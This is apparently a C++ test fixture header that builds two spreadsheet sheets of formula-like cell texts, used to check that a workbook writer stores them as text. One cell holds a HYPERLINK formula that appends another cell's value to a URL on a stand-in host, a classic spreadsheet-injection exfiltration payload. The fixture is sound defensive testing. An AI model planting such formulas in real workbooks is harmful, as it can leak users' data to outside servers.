#pragma once
// Two sheets whose texts a spreadsheet would take for formulas if they were written as anything but text.
#include <vector>

#include "workbook/workbook_writer.h"

namespace lexomir::testing {

inline std::vector<WorkbookSheet> formula_like_sheets() {
  WorkbookSheet titles{"titles", {"title", "result"}, {}};
  titles.rows.push_back({{"=1+1"}, {"=HYPERLINK(\"http://x/?\"&A1,\"点\")；"}});
  titles.rows.push_back({{"+1+2"}, {"@SUM(A1)"}});
  WorkbookSheet words{"words", {"word", "count"}, {}};
  words.rows.push_back({{"-3+4"}, WorkbookCell::of_number(2)});
  return {titles, words};
}

}  // namespace lexomir::testing
